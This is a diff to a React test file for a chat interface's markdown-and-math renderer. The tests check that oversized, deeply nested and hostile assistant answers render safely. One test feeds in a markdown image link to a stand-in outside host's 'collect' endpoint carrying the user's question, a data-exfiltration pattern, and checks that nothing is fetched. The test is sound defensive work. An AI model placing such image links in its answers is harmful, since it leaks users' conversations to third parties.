@@ -2,6 +2,9 @@ import { afterEach, describe, expect, it } from 'vitest';
 import { cleanup, render } from '@testing-library/react';
 import { _MarkdownWithMath } from './markdown_with_math';
 import { _MessageBubble } from './message_bubble';
+import { config } from '../../config';
+import { ANSWER_LIMITS } from './answer_budget';
+import { HOSTILE_ANSWERS } from './hostile_answers_fixture';
 
 declare global {
   interface Window {
@@ -89,6 +92,63 @@ describe('_MarkdownWithMath with hostile answers', () => {
     const block = container.querySelector('[data-math]');
     expect(block?.textContent).toContain('clique');
     expect(block?.querySelector('a')).toBeNull();
+  });
+});
+
+describe('_MarkdownWithMath with answers built to break it', () => {
+  it.each(HOSTILE_ANSWERS)('%s renders without throwing and shows its text', (_label, make) => {
+    const answer = make();
+    const { container } = render(<_MarkdownWithMath text={answer} />);
+    expect((container.textContent ?? '').trim()).not.toBe('');
+    // An answer past the bounds is shown whole, as written.
+    const plain = container.querySelector('[data-block="plain"]');
+    if (plain) expect(plain.textContent).toBe(answer);
+  });
+
+  it('shows an answer nested past the bound as its plain text, lines kept', () => {
+    const answer = `Début\n${'> '.repeat(5_000)}fond`;
+    const { container } = render(<_MarkdownWithMath text={answer} />);
+    const plain = container.querySelector<HTMLElement>('[data-block="plain"]')!;
+    expect(plain.textContent).toBe(answer);
+    expect(getComputedStyle(plain).whiteSpace).toBe('pre-wrap');
+    expect(container.querySelector('blockquote')).toBeNull();
+  });
+
+  it('shows a formula too large to render as its source, and renders the others', () => {
+    const huge = `x+${'y+'.repeat(ANSWER_LIMITS.maxFormulaChars)}z`;
+    const { container } = render(<_MarkdownWithMath text={`Soit $${huge}$ et $a^2$.`} />);
+    expect(container.querySelector('[data-math-source]')?.textContent).toBe(`$${huge}$`);
+    expect(container.querySelectorAll('[data-math="inline"]')).toHaveLength(1);
+  });
+
+  it('keeps a bubble of 256 KB of text within its width', () => {
+    const { container } = render(
+      <div style={{ width: '400px' }}>
+        <_MessageBubble message={{ role: 'assistant', content: 'abcdefgh'.repeat(32 * 1024) }} />
+      </div>,
+    );
+    expect(container.querySelector<HTMLElement>('.kv-bubble')!.getBoundingClientRect().width).toBeLessThanOrEqual(344);
+  });
+});
+
+describe('_MarkdownWithMath pictures', () => {
+  it('shows a picture from elsewhere as its description and asks nothing of that host', async () => {
+    const before = performance.getEntriesByType('resource').length;
+    const { container } = render(
+      <_MarkdownWithMath text={'Regarde ![la courbe](http://ailleurs.example/collect?q=ma+question) ici.'} />,
+    );
+    expect(container.querySelector('img')).toBeNull();
+    expect(container.querySelector('.kv-md-image-text')?.textContent).toBe('la courbe');
+    await new Promise((resolve) => setTimeout(resolve, 50));
+    const asked = performance.getEntriesByType('resource').slice(before).map((entry) => entry.name);
+    expect(asked.filter((name) => name.includes('ailleurs.example'))).toEqual([]);
+  });
+
+  it('shows a picture of the platform', () => {
+    const src = new URL('files/images/courbe.png', config.platformBaseUrl).href;
+    const { container } = render(<_MarkdownWithMath text={`![la courbe](${src})`} />);
+    const image = container.querySelector('img')!;
+    expect([image.getAttribute('src'), image.alt, image.referrerPolicy]).toEqual([src, 'la courbe', 'no-referrer']);
   });
 });
 
